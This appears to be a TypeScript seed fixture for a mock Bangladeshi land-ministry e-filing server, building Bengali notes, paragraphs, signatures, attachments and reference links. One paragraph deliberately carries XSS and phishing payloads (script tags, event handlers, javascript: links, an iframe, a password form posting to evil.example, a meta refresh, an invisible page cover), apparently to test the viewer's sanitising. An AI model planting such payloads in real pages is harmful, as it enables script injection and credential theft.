// Seed files held on the Sovik server: their notes, paragraphs (HTML, attachments, signatures, an issued
// letter) and the reference links inside them. The ids are named constants: the legacy lists hand them
// over, and later seeds (letters, reference files) hang their records on the same file and notes.
import { encodePng } from './png.js';
import type { ServerUrls } from './state.js';
import { accounts } from './seed.js';
import {
  bnDigits,
  consideredLetterAnchor,
  crossReferenceAnchor,
  flagAnchor,
  guardFileAnchor,
  type ConsideredLetterSeed,
  type CrossReferenceSeed,
  type FlagSeed,
} from './seedAnchors.js';

/** The office of both seeded files: ভূমি মন্ত্রণালয় (the main officer's desk there is not the one used). */
export const SOVIK_OFFICE = 18;
export const SOVIK_MAIN_FILE = 88010;
export const SOVIK_SECOND_FILE = 88019;

/** Notes of the main file, in the order the note list gives them. */
export const SOVIK_NOTES = {
  /** Note 1: three signed paragraphs. */
  first: 5518,
  /** Note 2, handed over by the first "v2" row of both other-office lists: 25 paragraphs. */
  paged: 5520,
  /** Note 3: no paragraph yet. */
  empty: 5521,
  /** Note 4: being sent on (the desk is locked), two paragraphs. */
  locked: 5522,
} as const;

/** Notes of the second file; the lists hand over the second one. */
export const SOVIK_SECOND_NOTES = { first: 5530, handedOver: 5531 } as const;

/** Paragraph ids of note 2 (`SOVIK_NOTES.paged`); paragraph n has the id 7100 + n. */
export const SOVIK_PARAGRAPHS = {
  signed: 7101,
  table: 7102,
  references: 7103,
  crossReferences: 7104,
  attachments: 7105,
  issuedLetter: 7106,
  hostile: 7107,
  partlySigned: 7108,
  /** The last of the first page, which the file view expands. */
  lastOfFirstPage: 7110,
  drafts: [7124, 7125],
} as const;
export const SOVIK_PAGED_NOTE_PARAGRAPHS = 25;

/** What the hostile paragraph's script, handlers and links would set if any of them ran. */
export const HOSTILE_FLAG = '__pwned';

/** What the legacy lists show of each seeded file. */
export const SOVIK_FILE_TITLES: Record<number, { nothi_no: string; subject: string }> = {
  [SOVIK_MAIN_FILE]: {
    nothi_no: '31.00.0000.044.25.003.25',
    subject: 'সরকারি জলমহাল (২০ একরের ঊর্ধ্বে) ইজারা প্রদান, ১৪৩২ বাংলা সন',
  },
  [SOVIK_SECOND_FILE]: {
    nothi_no: '31.00.0000.047.25.011.25',
    subject: 'ভূমি উন্নয়ন কর অনলাইনে আদায় কার্যক্রম পর্যালোচনা',
  },
};

/** A hand-over of a "v2" row of a legacy list: where its link points. */
export interface SovikLink {
  nothiId: number;
  office: number;
  noteId: number;
}

/** The "v2" links of the other-office lists, by position of the row in the seeded list. */
export const sovikLinks: { other: Record<number, SovikLink>; other_sent: Record<number, SovikLink> } = {
  other: {
    0: { nothiId: SOVIK_MAIN_FILE, office: SOVIK_OFFICE, noteId: SOVIK_NOTES.paged },
    3: { nothiId: SOVIK_MAIN_FILE, office: SOVIK_OFFICE, noteId: SOVIK_NOTES.empty },
    6: { nothiId: SOVIK_MAIN_FILE, office: SOVIK_OFFICE, noteId: SOVIK_NOTES.locked },
    9: { nothiId: SOVIK_SECOND_FILE, office: SOVIK_OFFICE, noteId: SOVIK_SECOND_NOTES.handedOver },
  },
  other_sent: {
    1: { nothiId: SOVIK_MAIN_FILE, office: SOVIK_OFFICE, noteId: SOVIK_NOTES.paged },
    4: { nothiId: SOVIK_SECOND_FILE, office: SOVIK_OFFICE, noteId: SOVIK_SECOND_NOTES.handedOver },
  },
};

// ---- records of the seed ----

export interface SovikOfficer {
  employee_id: number;
  name: string;
  designation: string;
  /** The desk (`office_unit_organogram_id`). */
  designation_id: number;
  designation_level: number;
  office_id: number;
  office: string;
  office_unit_id: number;
  office_unit: string;
}

export interface SovikAttachment {
  id: number;
  /** The sample file (`sampleFiles.ts`) that the attachment address serves. */
  sample: string;
  /** An uploaded file (its upload id), served in place of a sample. */
  upload?: number;
  attachment_type: string;
  file_name: string;
  user_file_name: string;
  file_size_in_kb: number | string;
}

export interface SovikSignature {
  /** Slot "1" to "4" of its row. */
  slot: 1 | 2 | 3 | 4;
  signer: SovikOfficer;
  /** As the server writes it: Bengali digits, "am"/"pm". */
  date: string;
  crossed?: boolean;
}

export interface SovikIssuedLetter {
  id: number;
  html: string;
  created: string;
  modified: string;
  approver: SovikOfficer;
  sender: SovikOfficer;
}

export interface SovikParagraph {
  id: number;
  /** The paragraph number as the server writes it (ASCII digits). */
  no: string;
  status: 'DRAFT' | 'SENT';
  author: SovikOfficer;
  html: string;
  created: string;
  modified: string;
  attachments: SovikAttachment[];
  /** Signature rows, each of up to four slots. */
  signatures: SovikSignature[][];
  issuedLetter?: SovikIssuedLetter;
  decisionId?: number;
}

export interface SovikNote {
  id: number;
  note_no: number;
  subject: string;
  status: string;
  created: string;
  modified: string;
  can_finish: number;
  can_send: number;
  can_write_onucched: number;
  is_editable: number;
  can_revert: number;
  /** The holding desk's lock: 0 open for work, 1 being sent on. */
  is_lock: number;
  holder: SovikOfficer;
  /** Where the note goes next. */
  next: SovikOfficer;
  /** Letter counts shown by the note row; the letter seed keeps them in step with its letters. */
  letters: {
    khoshra_potro: number;
    potrojari: number;
    nothivukto_potro: number;
    khoshra_waiting_for_approval: number;
    approved_potro: number;
  };
  paragraphs: SovikParagraph[];
}

export interface SovikFile {
  id: number;
  office_id: number;
  nothi_no: string;
  subject: string;
  nothi_type_id: number;
  nothi_class: number;
  created: string;
  owner: SovikOfficer;
  notes: SovikNote[];
}

// ---- people ----

const LAND_MINISTRY = 'ভূমি মন্ত্রণালয়';

const officer = (o: Omit<SovikOfficer, 'office_id' | 'office'>): SovikOfficer => ({
  ...o,
  office_id: SOVIK_OFFICE,
  office: LAND_MINISTRY,
});

const sectionOfficer = officer({
  employee_id: 40912,
  name: 'মোঃ জাহিদুল ইসলাম',
  designation: 'সিনিয়র সহকারী সচিব',
  designation_id: 410051,
  designation_level: 4,
  office_unit_id: 2231,
  office_unit: 'জলমহাল শাখা',
});
const deputySecretary = officer({
  employee_id: 40877,
  name: 'নাসরিন আক্তার',
  designation: 'উপসচিব',
  designation_id: 410044,
  designation_level: 3,
  office_unit_id: 2230,
  office_unit: 'জলমহাল অধিশাখা',
});
const jointSecretary = officer({
  employee_id: 40790,
  name: 'ড. মোঃ শফিকুল আলম',
  designation: 'যুগ্মসচিব',
  designation_id: 410021,
  designation_level: 2,
  office_unit_id: 2200,
  office_unit: 'ভূমি ব্যবস্থাপনা অনুবিভাগ',
});

/** The main officer at his first desk, which the other-office lists belong to. */
const mainDesk: SovikOfficer = (() => {
  const account = accounts[0];
  const d = account.desks[0];
  return {
    employee_id: d.employee_record_id,
    name: account.user.name_bng,
    designation: d.designation,
    designation_id: d.office_unit_organogram_id,
    designation_level: d.designation_level,
    office_id: d.office_id,
    office: d.office_name,
    office_unit_id: d.office_unit_id,
    office_unit: d.unit_name_bn,
  };
})();

/** A signature image as the server sends it: a PNG data address. */
const signatureImage = (seed: number): string => {
  const png = encodePng(96, 32, (x, y) => {
    const wave = 16 + Math.round(9 * Math.sin((x + seed * 7) / (6 + seed)));
    return Math.abs(y - wave) <= 1 && x > 6 && x < 90 ? [20, 40, 120] : [255, 255, 255];
  });
  return `data:image/png;base64,${png.toString('base64')}`;
};
const signatureImages = new Map<number, string>();
export const signatureOf = (o: SovikOfficer): string => {
  let image = signatureImages.get(o.employee_id);
  if (image === undefined) {
    image = signatureImage(signatureImages.size + 1);
    signatureImages.set(o.employee_id, image);
  }
  return image;
};

// ---- dates ----

const two = (n: number) => String(n).padStart(2, '0');

/** Paragraph n of a note: a working hour on some day of March 2025, as created and as shown. */
function moment(day: number, minutes: number): { created: string; modified: string } {
  const hour = 9 + Math.floor(minutes / 60);
  const minute = minutes % 60;
  const h12 = hour > 12 ? hour - 12 : hour;
  const created = `2025-03-${two(day)} ${two(hour)}:${two(minute)}:00`;
  const modified = bnDigits(`${two(day)}-03-2025 ${two(h12)}:${two(minute)} `) + (hour >= 12 ? 'pm' : 'am');
  return { created, modified };
}

// ---- texts ----

const ordinary = [
  'জেলা প্রশাসক, ঢাকা এর স্মারকের প্রেক্ষিতে ২০ একরের ঊর্ধ্বে সরকারি জলমহালসমূহ ১৪৩২ বাংলা সনের জন্য ইজারা প্রদানের প্রস্তাব পাওয়া গেছে।',
  'প্রস্তাবিত জলমহালসমূহের সর্বশেষ তিন বছরের ইজারা মূল্যের গড়ের সাথে ২৫ শতাংশ বৃদ্ধি করে সরকারি ইজারা মূল্য নির্ধারণ করা যেতে পারে।',
  'সরকারি জলমহাল ব্যবস্থাপনা নীতি, ২০০৯ অনুযায়ী প্রকৃত মৎস্যজীবীদের নিবন্ধিত সংগঠনকে ইজারা প্রদানে অগ্রাধিকার দিতে হবে।',
  'দরপত্র মূল্যায়ন কমিটির সুপারিশ নথিতে সংরক্ষিত আছে। সর্বোচ্চ দরদাতা সমিতির নিবন্ধন সনদ ও মৎস্যজীবী তালিকা যাচাই করা হয়েছে।',
  'উপজেলা মৎস্য কর্মকর্তার প্রতিবেদন অনুযায়ী জলমহালটিতে বর্তমানে কোনো মামলা বিচারাধীন নেই এবং সীমানা নিয়ে কোনো বিরোধ নেই।',
  'ইজারা মূল্যের ২০ শতাংশ জামানত হিসেবে ট্রেজারি চালানের মাধ্যমে জমা দেওয়ার শর্ত আরোপ করা যেতে পারে।',
  'জলমহালে মাছের অভয়াশ্রম সংরক্ষণ এবং পোনা অবমুক্তির বাধ্যবাধকতা চুক্তিপত্রে অন্তর্ভুক্ত করার প্রস্তাব করা হলো।',
  'বিষয়টি সদয় বিবেচনা ও পরবর্তী প্রয়োজনীয় ব্যবস্থা গ্রহণের জন্য উপস্থাপন করা হলো।',
  'প্রস্তাবটি নীতিমালার সাথে সঙ্গতিপূর্ণ বিধায় অনুমোদন করা যেতে পারে।',
];

const p = (text: string) => `<p>${text}</p>`;

export const SOVIK_TABLE_HTML = [
  p('প্রস্তাবিত জলমহালসমূহের বিবরণ নিম্নরূপ:'),
  '<table class="table table-bordered jolmohal-table" data-table-kind="jolmohal" style="width:100%">',
  '<thead><tr><th>ক্রমিক</th><th>জলমহালের নাম</th><th>উপজেলা</th><th>আয়তন (একর)</th><th>বিগত তিন বছরের গড় ইজারা মূল্য (টাকা)</th><th>প্রস্তাবিত ইজারা মূল্য (টাকা)</th></tr></thead>',
  '<tbody>',
  '<tr><td>১</td><td>বংশী নদী জলমহাল</td><td>সাভার</td><td>৪২.৫০</td><td>৭,০০,০০০</td><td>৮,৭৫,০০০</td></tr>',
  '<tr><td>২</td><td>তুরাগ বিল জলমহাল</td><td>ধামরাই</td><td>২৮.১৫</td><td>৪,১৬,৪০০</td><td>৫,২০,৫০০</td></tr>',
  '<tr><td>৩</td><td>ধলেশ্বরী খাল জলমহাল</td><td>কেরানীগঞ্জ</td><td>৩১.০০</td><td>৪,৮৮,০০০</td><td>৬,১০,০০০</td></tr>',
  '</tbody></table>',
  p('উপর্যুক্ত মূল্য সরকারি জলমহাল ব্যবস্থাপনা নীতি অনুযায়ী নির্ধারিত।'),
].join('');

/** The guard file that the references paragraph links to; the guard-file seed lists the same one. */
export const SOVIK_GUARD_FILE_ATTACHMENT = {
  id: 7301,
  guard_file_id: 610,
  office_id: SOVIK_OFFICE,
  name: 'সরকারি জলমহাল ব্যবস্থাপনা নীতি, ২০০৯',
  user_file_name: 'নীতিমালা_২০০৯ & সংশোধনী.pdf',
} as const;

/** The considered letter of the references paragraph. */
export const SOVIK_CONSIDERED_LETTER: ConsideredLetterSeed = {
  nothi_potro_id: 9301,
  sarok_no: '০৫.৪৩.২৬০০.০১৫.২৫-১২৮',
  subject: 'জলমহাল ইজারা সংক্রান্ত জেলা প্রশাসকের প্রতিবেদন',
};

/** The flag of the references paragraph: page 2 of a letter of note 2. */
export const SOVIK_FLAG: FlagSeed = {
  id: 4401,
  nothi_master_id: SOVIK_MAIN_FILE,
  nothi_note_id: SOVIK_NOTES.paged,
  office_id: SOVIK_OFFICE,
  page_no: 2,
  title: 'ইজারা মূল্যের তুলনামূলক বিবরণী',
};

/** The paragraphs of note 1, which the whole-note cross-reference shows. */
export const SOVIK_FIRST_NOTE_PARAGRAPHS = 14;

/** The second flag of note 1: a link in note 2 names it, so its view lists note 1's flags. */
export const SOVIK_FLAG_OF_FIRST_NOTE: FlagSeed = {
  id: 4422,
  nothi_master_id: SOVIK_MAIN_FILE,
  nothi_note_id: SOVIK_NOTES.first,
  office_id: SOVIK_OFFICE,
  page_no: 2,
  title: 'জেলা প্রশাসকের প্রস্তাবের সংযুক্ত তালিকা',
};

/** A flag of note 2 that the note's flag list gives on its second page. */
export const SOVIK_FLAG_ON_SECOND_PAGE: FlagSeed = {
  id: 4411,
  nothi_master_id: SOVIK_MAIN_FILE,
  nothi_note_id: SOVIK_NOTES.paged,
  office_id: SOVIK_OFFICE,
  page_no: 3,
  title: 'দরপত্র মূল্যায়ন কমিটির সুপারিশ',
};

/**
 * Guard-file attachments whose links name another gateway than the office's: one the central gateway
 * holds, and two whose gateway is not to be trusted (another port of the same host, and a host name that
 * begins like a trusted one). The guard-file seed lists them too.
 */
export const SOVIK_LINKED_GUARD_FILES = {
  central: {
    id: 7341,
    guard_file_id: 640,
    office_id: 65,
    name: 'খাস জমি বন্দোবস্ত নীতিমালা, ১৯৯৭',
    user_file_name: 'খাসজমি_নীতিমালা.pdf',
  },
  untrusted: {
    id: 7351,
    guard_file_id: 650,
    office_id: SOVIK_OFFICE,
    name: 'জলমহাল ইজারার পুরাতন পরিপত্র',
    user_file_name: 'পরিপত্র_২০১২.pdf',
  },
  lookAlike: {
    id: 7361,
    guard_file_id: 660,
    office_id: SOVIK_OFFICE,
    name: 'মৎস্যজীবী সমিতি নিবন্ধন নির্দেশিকা',
    user_file_name: 'নিবন্ধন_নির্দেশিকা.pdf',
  },
} as const;

export type LinkedGuardFile = keyof typeof SOVIK_LINKED_GUARD_FILES;

/** A port on which nothing of the back end listens. */
export const UNTRUSTED_GATEWAY_PORT = 9;

/** The gateway each linked guard file names. */
export function linkedGuardFileGateway(
  urls: Pick<ServerUrls, 'gatewayUrl' | 'officeGatewayUrl'>,
  which: LinkedGuardFile,
): string {
  if (which === 'central') return `${urls.gatewayUrl}/`;
  if (which === 'untrusted') return `http://127.0.0.1:${UNTRUSTED_GATEWAY_PORT}/`;
  const port = new URL(urls.officeGatewayUrl || 'http://127.0.0.1:4612').port;
  return `http://127.0.0.1.gateway-sovik.example:${port}/`;
}

/** A guard-file link whose data is not base64: tapping it opens nothing. */
export const BROKEN_GUARD_FILE_LINK =
  '<a id="onucched_guardfile_0" class="onucched_guardfile onucched_ref" href="#" data-rq_data=%%not-base64%% ' +
  'data-mce-href="#">ভাঙা সংযোগ</a>';

/** The paragraph of links to other gateways and to flags of other notes and pages. */
export function otherReferencesHtml(urls: Pick<ServerUrls, 'gatewayUrl' | 'officeGatewayUrl'>): string {
  const guard = (which: LinkedGuardFile) => ({
    ...SOVIK_LINKED_GUARD_FILES[which],
    service_gw_url: linkedGuardFileGateway(urls, which),
  });
  return [
    p('অন্যান্য দপ্তরের গার্ড ফাইল ও অন্য নোটের পতাকা:'),
    p(guardFileAnchor(guard('central'), ['2'])),
    p(guardFileAnchor(guard('untrusted'))),
    p(guardFileAnchor(guard('lookAlike'), ['1'])),
    p(flagAnchor(SOVIK_FLAG_OF_FIRST_NOTE)),
    p(flagAnchor(SOVIK_FLAG_ON_SECOND_PAGE)),
    p(`<span>বিবেচ্য গার্ড ফাইল ${BROKEN_GUARD_FILE_LINK}</span>`),
  ].join('');
}

/** Cross-references: paragraph 1.3, and the whole of note 1. */
export const SOVIK_CROSS_REFERENCES: CrossReferenceSeed[] = [
  { note_no: 1, note_id: SOVIK_NOTES.first, onucched_id: 7003, value: '1.3' },
  { note_no: 1, note_id: SOVIK_NOTES.first, onucched_id: 0, value: '1.*' },
];

/**
 * What paragraph 1.3 (the paragraph cross-reference's target) links to: a flag, the whole of its own note
 * and a web page, so that a viewer showing it can be left through each.
 */
function firstNoteReferencesHtml(): string {
  return [
    p(flagAnchor(SOVIK_FLAG)),
    p(`পূর্ণ নোট ${crossReferenceAnchor(SOVIK_CROSS_REFERENCES[1], 1)}`),
    p('বিস্তারিত <a href="https://minland.gov.bd/site/page/jolmohal" target="_blank">ওয়েবসাইটে</a>।'),
  ].join('');
}

/** The paragraph of reference links, of every kind but the cross-reference, and a web link. */
export function referencesHtml(officeGatewayUrl: string): string {
  const guard = { ...SOVIK_GUARD_FILE_ATTACHMENT, service_gw_url: `${officeGatewayUrl}/` };
  return [
    p('ইজারা মূল্য নির্ধারণের ক্ষেত্রে নিম্নোক্ত কাগজপত্র বিবেচনা করা হয়েছে:'),
    p(guardFileAnchor(guard)),
    p(guardFileAnchor(guard, ['3'])),
    p(guardFileAnchor(guard, ['5', '12'])),
    p(consideredLetterAnchor(SOVIK_CONSIDERED_LETTER, String(SOVIK_OFFICE))),
    p(flagAnchor(SOVIK_FLAG)),
    p(
      'নীতিমালার হালনাগাদ সংস্করণ <a href="https://minland.gov.bd/site/page/jolmohal" target="_blank">ভূমি মন্ত্রণালয়ের ওয়েবসাইটে</a> পাওয়া যাবে।',
    ),
  ].join('');
}

/**
 * A draft of the main desk (the last paragraph of the second file's handed-over note) holding a reference
 * anchor of each kind and a table, as the editor is given it to rewrite.
 */
export const SOVIK_DRAFT_WITH_REFERENCES = 7602;
export function draftWithReferencesHtml(officeGatewayUrl: string): string {
  return referencesHtml(officeGatewayUrl) + SOVIK_CROSS_REFERENCES_HTML + SOVIK_TABLE_HTML;
}

export const SOVIK_CROSS_REFERENCES_HTML = [
  `<p>পূর্ববর্তী প্রস্তাবের যৌক্তিকতা ${crossReferenceAnchor(SOVIK_CROSS_REFERENCES[0], 1)}</p>`,
  `<p>প্রস্তাব প্রেরণের পূর্ণ বিবরণ ${crossReferenceAnchor(SOVIK_CROSS_REFERENCES[1], 2)}</p>`,
].join('');

/** The hostile paragraph: scripts, handlers, script links, a frame, a form, a style sheet, a cover. */
export const SOVIK_HOSTILE_HTML = [
  p('অভিযোগকারীর দাখিলকৃত বিবরণ হুবহু সংযুক্ত করা হলো:'),
  `<script>window.${HOSTILE_FLAG} = 1;</script>`,
  `<img src="data:image/png;base64,invalid" onerror="window.${HOSTILE_FLAG} = 2" alt="সংযুক্ত ছবি">`,
  `<p onclick="window.${HOSTILE_FLAG} = 3">বিস্তারিত জানতে <a href="javascript:window.${HOSTILE_FLAG} = 4" class="hostile-script-link">এখানে চাপুন</a> অথবা <a href="https://evil.example/phish" target="_top" class="hostile-web-link">এই ঠিকানায়</a> যান।</p>`,
  `<iframe src="https://evil.example/frame" srcdoc="<script>parent.${HOSTILE_FLAG} = 5</script>"></iframe>`,
  '<form action="https://evil.example/collect" method="post"><input name="password" type="password" placeholder="পাসওয়ার্ড"><button type="submit">জমা দিন</button></form>',
  `<svg><script>window.${HOSTILE_FLAG} = 6</script></svg>`,
  '<style>body { display: none !important; }</style>',
  '<meta http-equiv="refresh" content="0;url=https://evil.example/">',
  '<object data="https://evil.example/x.swf"></object><embed src="https://evil.example/x.swf">',
  '<a href="https://evil.example/cover" style="position:fixed;inset:0;z-index:99999;opacity:0" class="hostile-cover">ঢাকনা</a>',
  p('— মোঃ আব্দুল করিম, সভাপতি, বংশী মৎস্যজীবী সমবায় সমিতি লিমিটেড'),
].join('');

const issuedLetterHtml = [
  '<div style="text-align:center"><b>গণপ্রজাতন্ত্রী বাংলাদেশ সরকার</b><br>ভূমি মন্ত্রণালয়<br>জলমহাল শাখা</div>',
  p('স্মারক নং: ৩১.০০.০০০০.০৪৪.২৫.০০৩.২৫-৪৫ &nbsp; তারিখ: ১৩ মার্চ ২০২৫'),
  p('বিষয়: সরকারি জলমহাল ইজারা চুক্তি সম্পাদন প্রসঙ্গে।'),
  p(
    'উপর্যুক্ত বিষয়ের প্রেক্ষিতে বংশী নদী জলমহাল ১৪৩২ বাংলা সনের জন্য বংশী মৎস্যজীবী সমবায় সমিতি লিমিটেড এর অনুকূলে ইজারা প্রদানের সিদ্ধান্ত হয়েছে। বিধি মোতাবেক চুক্তি সম্পাদনের জন্য নির্দেশক্রমে অনুরোধ করা হলো।',
  ),
  '<p style="text-align:right">নাসরিন আক্তার<br>উপসচিব</p>',
].join('');

// ---- files ----

const ATTACHMENTS: SovikAttachment[] = [
  {
    id: 8101,
    sample: 'notesheet.pdf',
    attachment_type: 'application/pdf',
    file_name: '1741850101_dorpotro_mullayon.pdf',
    user_file_name: 'দরপত্র মূল্যায়ন প্রতিবেদন.pdf',
    file_size_in_kb: 182.4,
  },
  {
    id: 8102,
    sample: 'photo.jpg',
    attachment_type: 'image/jpeg',
    file_name: '1741850102_jolmohal_sima.jpg',
    user_file_name: 'জলমহালের সীমানা.jpg',
    file_size_in_kb: 96.75,
  },
  {
    id: 8103,
    sample: 'report.docx',
    attachment_type: 'application/vnd.openxmlformats-officedocument.wordprocessingml.document',
    file_name: '1741850103_chukti_khoshra.docx',
    user_file_name: 'ইজারা চুক্তির খসড়া.docx',
    file_size_in_kb: '41.2',
  },
  {
    id: 8104,
    sample: 'briefing.mp4',
    attachment_type: 'video/mp4',
    file_name: '1741850104_porjobekkhon.mp4',
    user_file_name: 'সরেজমিন পরিদর্শন.mp4',
    file_size_in_kb: 2048,
  },
  {
    id: 8105,
    sample: 'documents.zip',
    attachment_type: 'application/zip',
    file_name: '1741850105_somiti_dolil.zip',
    user_file_name: 'সমিতির দলিলাদি.zip',
    file_size_in_kb: 512,
  },
];

interface ParagraphSeed {
  id: number;
  no: number;
  author: SovikOfficer;
  html: string;
  day: number;
  minutes: number;
  status?: 'DRAFT' | 'SENT';
  attachments?: SovikAttachment[];
  signatures?: SovikSignature[][];
  issuedLetter?: SovikIssuedLetter;
  decisionId?: number;
}

function paragraph(s: ParagraphSeed): SovikParagraph {
  const status = s.status ?? 'SENT';
  const at = moment(s.day, s.minutes);
  return {
    id: s.id,
    no: String(s.no),
    status,
    author: s.author,
    html: s.html,
    created: at.created,
    modified: at.modified,
    attachments: s.attachments ?? [],
    // A sent paragraph is signed by its writer; a draft by nobody yet.
    signatures:
      s.signatures ?? (status === 'DRAFT' ? [] : [[{ slot: 1, signer: s.author, date: at.modified }]]),
    issuedLetter: s.issuedLetter,
    decisionId: s.decisionId,
  };
}

const noLetters = () => ({
  khoshra_potro: 0,
  potrojari: 0,
  nothivukto_potro: 0,
  khoshra_waiting_for_approval: 0,
  approved_potro: 0,
});

type NoteSeed = Pick<SovikNote, 'id' | 'note_no' | 'subject' | 'paragraphs'> & Partial<SovikNote>;

function note(s: NoteSeed, day: number): SovikNote {
  const last = s.paragraphs.at(-1);
  return {
    status: 'ONGOING',
    created: `2025-03-${two(day)} 10:05:00`,
    modified: last?.created ?? `2025-03-${two(day)} 10:05:00`,
    can_finish: 1,
    can_send: 1,
    can_write_onucched: 1,
    is_editable: 1,
    can_revert: 0,
    is_lock: 0,
    holder: mainDesk,
    next: deputySecretary,
    letters: noLetters(),
    ...s,
  };
}

/** The 25 paragraphs of note 2: the first page holds every kind the notes tab shows. */
function pagedNoteParagraphs(urls: Pick<ServerUrls, 'gatewayUrl' | 'officeGatewayUrl'>): SovikParagraph[] {
  const special: Record<number, Partial<ParagraphSeed>> = {
    1: {
      html: `${p(ordinary[0])}${p(ordinary[1])}`,
      signatures: [
        [
          { slot: 1, signer: sectionOfficer, date: moment(3, 15).modified },
          { slot: 2, signer: deputySecretary, date: moment(3, 140).modified },
        ],
      ],
    },
    2: { html: SOVIK_TABLE_HTML },
    3: { html: referencesHtml(urls.officeGatewayUrl) },
    4: { html: SOVIK_CROSS_REFERENCES_HTML },
    5: {
      html: p('দরপত্র মূল্যায়ন প্রতিবেদন, সীমানা নকশার ছবি, চুক্তির খসড়া ও সরেজমিন পরিদর্শনের ভিডিও সংযুক্ত করা হলো।'),
      attachments: ATTACHMENTS,
    },
    6: {
      html: p('বংশী নদী জলমহালের ইজারা চুক্তি সম্পাদনের নির্দেশনা সংবলিত পত্রটি জারি করা হয়েছে।'),
      issuedLetter: {
        id: 7702,
        html: issuedLetterHtml,
        ...moment(13, 200),
        approver: { ...deputySecretary },
        sender: { ...sectionOfficer },
      },
      author: deputySecretary,
    },
    7: { html: SOVIK_HOSTILE_HTML },
    9: { html: otherReferencesHtml(urls) },
    8: {
      html: `${p(ordinary[4])}<p><b>সিদ্ধান্ত:</b> <u>প্রস্তাব অনুমোদিত।</u></p>`,
      author: jointSecretary,
      decisionId: 31,
      signatures: [
        [
          { slot: 1, signer: sectionOfficer, date: moment(14, 30).modified },
          { slot: 3, signer: jointSecretary, date: moment(14, 95).modified, crossed: true },
        ],
        [{ slot: 1, signer: jointSecretary, date: moment(14, 120).modified }],
      ],
    },
    10: {
      html: `${p(ordinary[5])}<p style="text-align:justify">${ordinary[6]}</p>`,
      attachments: [ATTACHMENTS[0]],
    },
    24: {
      html: p('দাখিলকৃত জামানতের ট্রেজারি চালান যাচাইয়ের জন্য হিসাব শাখায় প্রেরণ করা যেতে পারে।'),
      status: 'DRAFT',
      author: mainDesk,
    },
    25: { html: p(ordinary[7]), status: 'DRAFT', author: mainDesk },
  };
  return Array.from({ length: SOVIK_PAGED_NOTE_PARAGRAPHS }, (_, i) => {
    const no = i + 1;
    return paragraph({
      id: 7100 + no,
      no,
      author: [sectionOfficer, deputySecretary][no % 2],
      html: `<p>${bnDigits(String(no))}। ${ordinary[no % ordinary.length]}</p>`,
      day: 3 + Math.floor(i / 3),
      minutes: (i % 3) * 110 + 10,
      ...special[no],
    });
  });
}

/** The seeded Sovik files; guard-file links name the gateways that hold them. */
export function sovikFiles(urls: Pick<ServerUrls, 'gatewayUrl' | 'officeGatewayUrl'>): SovikFile[] {
  const main: SovikFile = {
    id: SOVIK_MAIN_FILE,
    office_id: SOVIK_OFFICE,
    ...SOVIK_FILE_TITLES[SOVIK_MAIN_FILE],
    nothi_type_id: 14,
    nothi_class: 2,
    created: '2025-01-12 10:15:00',
    owner: sectionOfficer,
    notes: [
      note(
        {
          id: SOVIK_NOTES.first,
          note_no: 1,
          subject: 'জলমহাল ইজারার প্রস্তাব প্রেরণ',
          can_finish: 0,
          paragraphs: Array.from({ length: SOVIK_FIRST_NOTE_PARAGRAPHS }, (_, i) =>
            paragraph({
              id: 7001 + i,
              no: i + 1,
              author: i % 3 === 2 ? deputySecretary : sectionOfficer,
              html:
                p(`${bnDigits(String(i + 1))}। ${ordinary[i % ordinary.length]}`) +
                (i === 2 ? firstNoteReferencesHtml() : ''),
              day: 1 + Math.floor(i / 5),
              minutes: (i % 5) * 40 + 40,
            }),
          ),
        },
        1,
      ),
      note(
        {
          id: SOVIK_NOTES.paged,
          note_no: 2,
          subject: 'ইজারা মূল্য নির্ধারণ ও দরপত্র মূল্যায়ন',
          paragraphs: pagedNoteParagraphs(urls),
        },
        3,
      ),
      note(
        {
          id: SOVIK_NOTES.empty,
          note_no: 3,
          subject: 'ইজারা চুক্তি সম্পাদনের অনুমোদন',
          can_finish: 0,
          can_send: 0,
          paragraphs: [],
        },
        15,
      ),
      note(
        {
          id: SOVIK_NOTES.locked,
          note_no: 4,
          subject: 'ইজারা গ্রহীতার আপিল নিষ্পত্তি',
          status: 'SENDING',
          is_lock: 1,
          can_send: 0,
          can_finish: 0,
          paragraphs: [1, 2].map((no) =>
            paragraph({
              id: 7400 + no,
              no,
              author: mainDesk,
              html: p(ordinary[no + 5]),
              day: 16,
              minutes: no * 50,
            }),
          ),
        },
        16,
      ),
    ],
  };
  const second: SovikFile = {
    id: SOVIK_SECOND_FILE,
    office_id: SOVIK_OFFICE,
    ...SOVIK_FILE_TITLES[SOVIK_SECOND_FILE],
    nothi_type_id: 9,
    nothi_class: 3,
    created: '2025-02-02 11:30:00',
    owner: deputySecretary,
    notes: [
      note(
        {
          id: SOVIK_SECOND_NOTES.first,
          note_no: 1,
          subject: 'অনলাইন আদায়ের মাসিক অগ্রগতি',
          paragraphs: [1, 2].map((no) =>
            paragraph({
              id: 7500 + no,
              no,
              author: deputySecretary,
              html: p(
                [
                  'ফেব্রুয়ারি ২০২৫ মাসে অনলাইনে ভূমি উন্নয়ন কর আদায়ের হার পূর্ববর্তী মাসের তুলনায় ১২ শতাংশ বৃদ্ধি পেয়েছে।',
                  'যেসব ইউনিয়ন ভূমি অফিসে আদায়ের হার ৫০ শতাংশের কম, সেগুলোর তালিকা প্রস্তুত করা হয়েছে।',
                ][no - 1],
              ),
              day: 4,
              minutes: no * 30,
            }),
          ),
        },
        4,
      ),
      note(
        {
          id: SOVIK_SECOND_NOTES.handedOver,
          note_no: 2,
          subject: 'পিছিয়ে থাকা ইউনিয়ন ভূমি অফিসের কর্মপরিকল্পনা',
          paragraphs: [
            paragraph({
              id: 7601,
              no: 1,
              author: deputySecretary,
              html: p(
                'পিছিয়ে থাকা ইউনিয়ন ভূমি অফিসসমূহের কর্মকর্তাদের নিয়ে আগামী ২০ মার্চ অনলাইন প্রশিক্ষণ আয়োজনের প্রস্তাব করা হলো।',
              ),
              day: 10,
              minutes: 45,
            }),
            paragraph({
              id: SOVIK_DRAFT_WITH_REFERENCES,
              no: 2,
              author: mainDesk,
              status: 'DRAFT',
              html: draftWithReferencesHtml(urls.officeGatewayUrl),
              attachments: [ATTACHMENTS[0]],
              day: 11,
              minutes: 30,
            }),
          ],
        },
        10,
      ),
    ],
  };
  return [main, second];
}

export const sovikSigners = { sectionOfficer, deputySecretary, jointSecretary, mainDesk };
